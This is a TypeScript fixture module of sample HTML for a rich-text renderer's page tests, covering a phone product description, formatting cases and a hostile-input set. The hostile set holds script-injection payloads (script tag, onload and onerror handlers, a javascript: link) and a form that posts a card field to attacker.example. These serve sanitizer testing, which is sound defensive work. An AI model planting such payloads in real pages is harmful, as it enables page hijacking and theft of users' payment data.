/*
 * Holds the HTML and the picture sets that the rich-text page feeds to its renderer and viewer.
 * The strings are built once, when the module loads, so the shipped pictures' addresses are
 * resolved at that moment. Page tests look up several of these texts word for word, so a change of
 * wording here has to be made there too.
 */
import { samplePictureSet } from './sample-pictures';
import { shippedPicture } from './shipped-picture';

export const SAMPLE_PHONE = 'Lumen X2';

/**
 * When `shippedPicture` gives an empty text, the image keeps its tag with an empty `src`. The link
 * address stays relative, because the page reports it exactly as written.
 */
export const DESCRIPTION_SAMPLE = [
  `<img src="${shippedPicture('wide')}" width="780" height="440" alt="The phone, front and back">`,
  `<p>The ${SAMPLE_PHONE} fits in one hand and lasts <strong>two full days</strong> on a charge, with a screen that stays <em>readable in bright sun</em>.</p>`,
  '<p>Read our <a href="/pages/shipping">shipping policy</a> or write to <a href="mailto:help@lumen-phones.example">help@lumen-phones.example</a>.</p>',
  `<h2>${SAMPLE_PHONE} Features</h2>`,
  '<ul><li>6.1-inch screen</li><li>48 MP main camera</li><li><strong>Water resistant</strong> to 1.5 m</li><li>Two-day battery</li></ul>',
].join('\n');

/**
 * The `\n` after the link is plain white space in HTML, while the `<br>` is a real break. The
 * second list sits inside an `<li>`, which tests nesting.
 */
export const SUBSET_SAMPLE = [
  '<h1>Heading 1</h1><h2>Heading 2</h2><h3>Heading 3</h3><h4>Heading 4</h4>',
  '<p>A paragraph with <strong>bold</strong>, <em>italic</em>, <strong><em>both</em></strong>, a <a href="/products/red-shoe">link</a>\nand a line<br>break.</p>',
  '<ol><li>First</li><li>Second<ul><li>Nested bullet</li><li>Another</li></ul></li><li>Third</li></ol>',
  '<p>A picture without a width or a height takes a default shape:</p>',
  `<img src="${shippedPicture('square')}" alt="A square picture">`,
  '<div>A <span>div</span> and a span are unwrapped, their text stays.</div>',
].join('\n');

/**
 * Only the first and last entries may leave text on screen. The frame, drawing, form and script
 * each hold words of their own, so a test can tell which one got through.
 */
export const HOSTILE_SAMPLE = [
  '<p>This paragraph is the only text that should show.</p>',
  '<script>document.body.innerHTML = "taken"; window.__hostile = true;</script>',
  '<style>p { color: red; }</style>',
  '<iframe src="https://attacker.example/page"><p>text in a frame</p></iframe>',
  '<svg onload="window.__hostile = true"><text>text in a drawing</text></svg>',
  '<form action="https://attacker.example/collect"><input type="text" name="card"><button>Pay now</button></form>',
  '<img src="x" onerror="window.__hostile = true">',
  '<img src="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciLz4=">',
  '<p><a href="javascript:window.__hostile = true">A javascript link is plain text.</a></p>',
].join('\n');

/**
 * The seed fixes the colours, so each picture looks the same on every run and at each of its three
 * sizes.
 */
export const VIEWER_PICTURES = [
  samplePictureSet('viewer-one', 'First picture'),
  samplePictureSet('viewer-two', 'Second picture'),
  samplePictureSet('viewer-three', 'Third picture'),
];
